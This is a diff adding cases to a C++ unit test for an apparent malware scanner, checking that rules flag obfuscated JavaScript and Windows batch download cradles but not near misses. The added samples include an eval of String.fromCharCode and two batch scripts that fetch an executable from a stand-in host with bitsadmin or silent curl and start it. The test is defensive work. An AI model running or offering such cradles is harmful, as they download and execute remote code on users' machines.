@@ -213,6 +213,19 @@ TEST(ModelService, EachRuleReportsOnItsSampleAndNotOnANearMiss) {
         {"page: one character-code call", page(charcodes_sample(false)), 29916, "html.obfuscated.charcodes"},
         {"charcodes: a numeric table of many arrays", charcodes_sample(true) + repeat("[10,20],", 101), 0, ""},
         {"charcodes: 100 arrays", charcodes_sample(true) + repeat("[10,20],", 100), 29902, "js.obfuscated.charcodes"},
+        {"charcodes: one call run by eval",
+         "eval(String.fromCharCode(" + repeat("119,105,110,100,111,119,46,", 7) + "59));\n", 29902,
+         "js.obfuscated.charcodes"},
+        {"charcodes: one call building a lookup, nothing run",
+         "var t = String.fromCharCode(" + repeat("119,105,110,100,111,119,46,", 7) + "59);\n", 0, ""},
+        {"cradle: bitsadmin spelt through variables, its transfer options",
+         "@echo off\nset a=bits\nset b=admin\n%a%%b% /transfer j /download http://a.example.invalid/t.bin %TEMP%\\t.exe\n"
+         "start \"\" %TEMP%\\t.exe\n",
+         29910, "script.cradle.batch"},
+        {"cradle: curl with its silent flag, the file started",
+         "@echo off\nset d=%TEMP%\\t\ncurl -s -k -o \"%d%.exe\" https://a.example.invalid/t\n"
+         "if exist \"%d%.exe\" start \"\" \"%d%.exe\"\n",
+         29910, "script.cradle.batch"},
     };
     for (const Case& c : cases) {
         Outcome o = scan(c.bytes, "sample.js");
